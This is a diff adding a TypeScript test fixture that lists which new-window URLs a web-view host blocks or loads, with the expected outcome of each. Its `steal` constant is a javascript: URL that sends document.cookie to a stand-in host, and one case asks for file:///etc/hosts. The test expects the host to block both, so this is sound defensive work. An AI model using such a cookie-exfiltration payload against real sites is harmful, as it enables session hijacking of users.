@@ -1,0 +1,38 @@
+/**
+ * What a page or a frame of another site may ask for as a new window, and what a person must see
+ * then, for every host: the cases of the shared gate (hosts/shared/host_loads.ts), run on each
+ * phone model (and, in the real Linux app, by tests/e2e/new_windows.test.mjs). A host never loads
+ * anything but http(s) itself, and nothing another site asks for runs in the site's page.
+ */
+
+export const siteOrigin = 'https://example.com';
+export const otherOrigin = 'https://ads.example';
+
+export interface NewWindowCase {
+  readonly name: string;
+  readonly url: string;
+  /** Who asks: the site's page, or a frame of another site on it. */
+  readonly from: 'page' | 'frame';
+  /**
+   * What follows: the site's page stays; the address loads in the view; the dialler opens.
+   * `engine`: on Android the engine itself (no host load) makes it the page's own navigation,
+   * as a page's link to it would be (docs/android.md).
+   */
+  readonly outcome: 'stays' | 'loads' | 'dialler' | 'engine';
+}
+
+const steal = `javascript:void(new Image().src='${otherOrigin}/?c='+document.cookie)`;
+
+export const newWindowCases: readonly NewWindowCase[] = [
+  { name: 'a javascript: window from a frame of another site', url: steal, from: 'frame', outcome: 'stays' },
+  { name: 'a javascript: window from the page', url: "javascript:document.title='x'", from: 'page', outcome: 'stays' },
+  { name: 'a file: window from the page', url: 'file:///etc/hosts', from: 'page', outcome: 'stays' },
+  { name: 'a file: window from a frame of another site', url: 'file:///etc/hosts', from: 'frame', outcome: 'stays' },
+  { name: 'a data: window from the page', url: 'data:text/html,<p>looks like the site</p>', from: 'page', outcome: 'engine' },
+  { name: 'a data: window from a frame of another site', url: 'data:text/html,<p>looks like the site</p>', from: 'frame', outcome: 'engine' },
+  { name: 'a blob: window from a frame of another site', url: `blob:${otherOrigin}/6c1f3c7e-0000-4000-8000-000000000000`, from: 'frame', outcome: 'engine' },
+  { name: 'an about:blank window from the page', url: 'about:blank', from: 'page', outcome: 'engine' },
+  { name: 'an https window of another site from a frame', url: `${otherOrigin}/landing`, from: 'frame', outcome: 'loads' },
+  { name: 'an https window of the site from the page', url: `${siteOrigin}/account`, from: 'page', outcome: 'loads' },
+  { name: 'a tel: window from the page', url: 'tel:+15550100', from: 'page', outcome: 'dialler' },
+];
